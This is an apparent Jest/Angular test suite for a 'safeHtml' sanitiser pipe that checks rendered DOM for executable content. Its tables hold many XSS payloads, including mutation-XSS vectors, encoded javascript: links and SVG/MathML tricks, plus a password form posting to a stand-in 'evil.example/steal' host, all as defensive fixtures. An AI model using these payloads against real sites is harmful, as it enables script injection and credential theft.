/*
 * Runs backend markup through the `safeHtml` pipe into a real element and inspects the resulting
 * DOM, not the string. `render` builds a small host component around the pipe, and
 * `executableBits` walks the result and lists what could still run code. The first table expects
 * that list to be empty; the later tests check what is kept, what is taken out and how links and
 * pictures are adjusted.
 */
import { Component, NgModule, signal } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { PipesModule } from './pipes.module';

/**
 * The `[innerHTML]` binding puts Angular's own handling of the pipe's result under test too: a
 * plain string would be sanitised again there, while the pipe's wrapped value is inserted as it
 * is.
 */
@Component({
  selector: 'app-markup-host',
  template: '<div class="shown" [innerHTML]="markup() | safeHtml"></div>',
  standalone: false,
})
class MarkupHostComponent {
  /**
   * Typed `unknown` so that null, numbers, objects and lists can be bound as well as text.
   */
  readonly markup = signal<unknown>('');
}

/**
 * A component that is not standalone needs a declaring module, and this one imports PipesModule so
 * that `safeHtml` resolves in the template.
 */
@NgModule({ declarations: [MarkupHostComponent], imports: [PipesModule] })
class MarkupHostModule {}

/** Renders `markup` through the pipe into a real element, as a screen would. */
function render(markup: unknown): HTMLElement {
  // TestBed refuses new configuration once a component has been created, so a test calls `render`
  // only once and puts all its markup in that call.
  TestBed.configureTestingModule({ imports: [MarkupHostModule] });
  const fixture = TestBed.createComponent(MarkupHostComponent);
  fixture.componentInstance.markup.set(markup);
  // The markup is set before this first change detection, which is what runs the pipe and writes
  // innerHTML; without it the element would stay empty.
  fixture.detectChanges();
  return (fixture.nativeElement as HTMLElement).querySelector('.shown') as HTMLElement;
}

/**
 * Elements whose mere presence counts as a finding, whatever attributes they carry. The names are
 * lower case because they are compared with `localName`.
 */
const NEVER_SHOWN = ['script', 'iframe', 'frame', 'object', 'embed', 'svg', 'math', 'base', 'meta'];
/**
 * Attributes whose value is examined for a scheme; others are judged by name alone. The names are
 * lower case to match the lowered attribute name.
 */
const URL_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'xlink:href', 'srcdoc', 'data'];

/** Every element, including those inside template contents. */
function allElements(root: Element | DocumentFragment): Element[] {
  // `querySelectorAll` does not enter a template's `content`, which is a separate fragment.
  // Recursing into it means that a script inside `<template>` is listed after the template itself,
  // at whatever depth templates are nested.
  return [...root.querySelectorAll('*')].flatMap((el) =>
    el instanceof HTMLTemplateElement ? [el, ...allElements(el.content)] : [el],
  );
}

/** What in the rendered content could run code; empty when nothing can. */
function executableBits(root: HTMLElement): string[] {
  const found: string[] = [];
  for (const el of allElements(root)) {
    const tag = el.localName;
    if (NEVER_SHOWN.includes(tag)) found.push(`<${tag}>`);
    for (const attr of [...el.attributes]) {
      const name = attr.name.toLowerCase();
      // Browsers ignore spaces and control characters inside a scheme ("java\tscript:").
      const value = [...attr.value]
        .filter((c) => c.charCodeAt(0) > 0x20)
        .join('')
        .toLowerCase();
      // A name that starts with `on` is a finding whatever its value: `<img onerror="x">` gives
      // `img[onerror]`.
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      if (!URL_ATTRIBUTES.includes(name)) continue;
      // Inline image data is accepted only as the source of an `img`; the same `data:image/`
      // address in a link's `href` is still reported.
      const pictureData = tag === 'img' && name === 'src' && value.startsWith('data:image/');
      // With `href="jav&#x09;ascript:x()"` the parser yields a real tab, the filter above drops
      // it, and `javascript:x()` matches. The finding quotes the attribute's raw value, so a
      // failure shows what was really in the DOM.
      if (/^(javascript|vbscript):/.test(value) || (value.startsWith('data:') && !pictureData)) {
        found.push(`${tag}[${name}=${attr.value}]`);
      }
    }
  }
  return found;
}

describe('SafeHtmlPipe', () => {
  // Each row is a label for the test name and the markup. The noscript, MathML/style and SVG/style
  // rows hold markup that can parse differently the second time, which is why the result is judged
  // after it has been inserted.
  it.each([
    ['a script element', '<p>Warm-up</p><script>alert(1)</script>'],
    ['an event handler on a picture', '<img src="x" onerror="alert(1)">'],
    ['a handler in odd case, unquoted', '<IMG SRC=x OnErRoR=alert(1)>'],
    ['a handler on a block', '<details open ontoggle="alert(1)">x</details>'],
    ['a javascript: link', '<a href="javascript:alert(1)">drill</a>'],
    ['an encoded javascript: link', '<a href="jav&#x09;ascript&colon;alert(1)">drill</a>'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    ['a script inside SVG', '<svg><script>alert(1)</script></svg>'],
    ['an SVG with onload', '<svg onload="alert(1)"><circle r="5"></circle></svg>'],
    [
      'SVG link with xlink:href',
      '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
    ],
    ['MathML', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>'],
    ['an iframe', '<iframe src="javascript:alert(1)"></iframe>'],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    [
      'a form posting to javascript:',
      '<form action="javascript:alert(1)"><button>Go</button></form>',
    ],
    ['a button formaction', '<button formaction="javascript:alert(1)">Go</button>'],
    ['an object and an embed', '<object data="javascript:alert(1)"></object><embed src="x.swf">'],
    ['a refreshing meta', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
    ['a base element', '<base href="javascript:alert(1)//"><a href="x">x</a>'],
    ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    [
      'MathML/style mutation',
      '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
    ],
    ['SVG/style mutation', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
    [
      'a script in a template',
      '<template><script>alert(1)</script><img src=x onerror=alert(1)></template>',
    ],
    ['comment breakout', '<!--<img src="--><img src=x onerror=alert(1)//">'],
  ])('leaves nothing executable of %s', (_case, markup) => {
    const shown = render(markup);
    // Comparing with an empty list instead of a count makes a failure print the findings
    // themselves.
    expect(executableBits(shown)).toEqual([]);
  });

  it('keeps the harmless text around hostile parts', () => {
    const shown = render(
      '<p>Warm-up</p><script>alert(1)</script><a href="javascript:x()">drill</a>',
    );
    // The script's text goes with its element, while the link's text stays. Nothing separates the
    // paragraph from the link, hence `Warm-updrill` without a space.
    expect(shown.textContent).toBe('Warm-updrill');
  });

  it('keeps the formatting of a chapter: headings, lists, emphasis, pictures and inline styles', () => {
    const shown = render(
      '<h1 style="color: rgb(200, 0, 0);">Passing</h1>' +
        '<ul><li><strong>Short</strong> and <em>firm</em></li><li><b>Follow</b> <i>through</i></li></ul>' +
        '<p style="text-align: center;"><img src="https://media.test/pass.png" alt="Pass" width="120"></p>' +
        '<a href="https://example.org/rules">Rules</a>',
    );
    // The expected style is spelled the way browsers write it out, with a space after each colon
    // and a closing semicolon, so that it matches even if the attribute is rewritten.
    expect(shown.querySelector('h1')?.getAttribute('style')).toBe('color: rgb(200, 0, 0);');
    expect(shown.querySelectorAll('ul > li')).toHaveLength(2);
    expect(shown.querySelector('li strong')?.textContent).toBe('Short');
    expect(shown.querySelector('li em')?.textContent).toBe('firm');
    expect(shown.querySelector('li b')?.textContent).toBe('Follow');
    expect(shown.querySelector('p')?.getAttribute('style')).toBe('text-align: center;');
    const picture = shown.querySelector('img');
    expect(picture?.getAttribute('src')).toBe('https://media.test/pass.png');
    expect(picture?.getAttribute('alt')).toBe('Pass');
    expect(shown.querySelector('a')?.getAttribute('href')).toBe('https://example.org/rules');
  });

  // The third column is the text left once the elements are gone. In the first row the paragraph
  // and the button give `Sign in again` and `Go`, and the input has no text to leave. A style
  // sheet differs: its rules go with it, so only `Drill` remains.
  it.each([
    [
      'a password form posting to another site',
      '<form action="https://evil.example/steal" method="post"><p>Sign in again</p>' +
        '<input type="password" name="pw"><button type="submit">Go</button></form>',
      'Sign in againGo',
    ],
    [
      'loose controls',
      '<input value="x"><select><option>One</option></select><textarea>Notes</textarea><button formaction="https://evil.example">Send</button>',
      'OneNotesSend',
    ],
    ['a style sheet', '<style>ion-app { display: none }</style><p>Drill</p>', 'Drill'],
  ])('drops the form parts of %s and keeps its text', (_case, markup, text) => {
    const shown = render(markup);
    expect(
      shown.querySelectorAll('form, input, button, select, option, textarea, style'),
    ).toHaveLength(0);
    expect(shown.textContent).toBe(text);
  });

  // The last column is the `style` attribute afterwards, and null means the attribute itself is
  // gone because nothing was left in it. `top` and `left` may stay, since they have no effect on a
  // box without `position`. The absolute row also shows the rewriting: `top:0` comes back as `top:
  // 0px;`.
  it.each([
    [
      'a full-screen fixed overlay',
      'position: fixed; inset: 0px; z-index: 9999; background: white;',
      'background: white;',
    ],
    ['an absolute box', 'position:absolute;top:0;left:0', 'top: 0px; left: 0px;'],
    ['a sticky bar alone', 'position: sticky', null],
    ['harmless styles', 'color: red; text-align: center;', 'color: red; text-align: center;'],
  ])('takes the positioning out of %s', (_case, style, kept) => {
    const shown = render(`<div style="${style}">Covered?</div>`);
    expect(shown.querySelector('div')?.getAttribute('style') ?? null).toBe(kept);
  });

  // Both rows expect the same outcome, so `_self` and `opener` given in the markup must be
  // replaced rather than respected.
  it.each([
    ['a plain link', '<a href="https://example.org/rules">Rules</a>'],
    [
      'a link asking for the same window',
      '<a href="https://example.org/rules" target="_self" rel="opener">Rules</a>',
    ],
  ])('opens %s outside the app without a handle back', (_case, markup) => {
    const link = render(markup).querySelector('a');
    expect(link?.getAttribute('target')).toBe('_blank');
    // `noopener` leaves the opened page without a `window.opener`, and `noreferrer` keeps the
    // referring address from being sent.
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  // The phone row brings its own `target="_blank"` to show that a given target is removed, not
  // merely left unset. The `rel` is set on these links all the same.
  it.each([
    ['a phone link', '<a href="tel:+919876543210" target="_blank">Call</a>'],
    ['a mail link', '<a href="mailto:office@example.org">Write</a>'],
  ])('lets %s be followed in place, where the phone hands it on', (_case, markup) => {
    const link = render(markup).querySelector('a');
    expect(link?.hasAttribute('target')).toBe(false);
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  // The given `target` goes even here, because the pipe's configuration forbids that attribute. No
  // `rel` is added, since the hook that sets it acts only on links with an `href`.
  it('leaves anchors without an address as they are', () => {
    const anchor = render('<a id="top" target="_top">Top</a>').querySelector('a');
    expect(anchor?.hasAttribute('target')).toBe(false);
    expect(anchor?.hasAttribute('rel')).toBe(false);
  });

  it('gives a picture without a text alternative an empty one, and keeps a given one', () => {
    const shown = render(
      '<img src="https://media.test/a.png"><img src="https://media.test/b.png" alt="Cone">',
    );
    // `getAttribute` returns null for a missing attribute, so the empty string proves that an
    // `alt` was really added to the first picture.
    expect([...shown.querySelectorAll('img')].map((img) => img.getAttribute('alt'))).toEqual([
      '',
      'Cone',
    ]);
  });

  // The object and the list contain markup on purpose. Turning values into text would let some
  // through: `String(['<b>x</b>'])` is `<b>x</b>`, and 42 would appear as a number on the screen.
  it.each([null, undefined, 42, { html: '<b>x</b>' }, ['<b>x</b>']])(
    'shows nothing for %j, which is not markup text',
    (value) => {
      expect(render(value).innerHTML).toBe('');
    },
  );
});
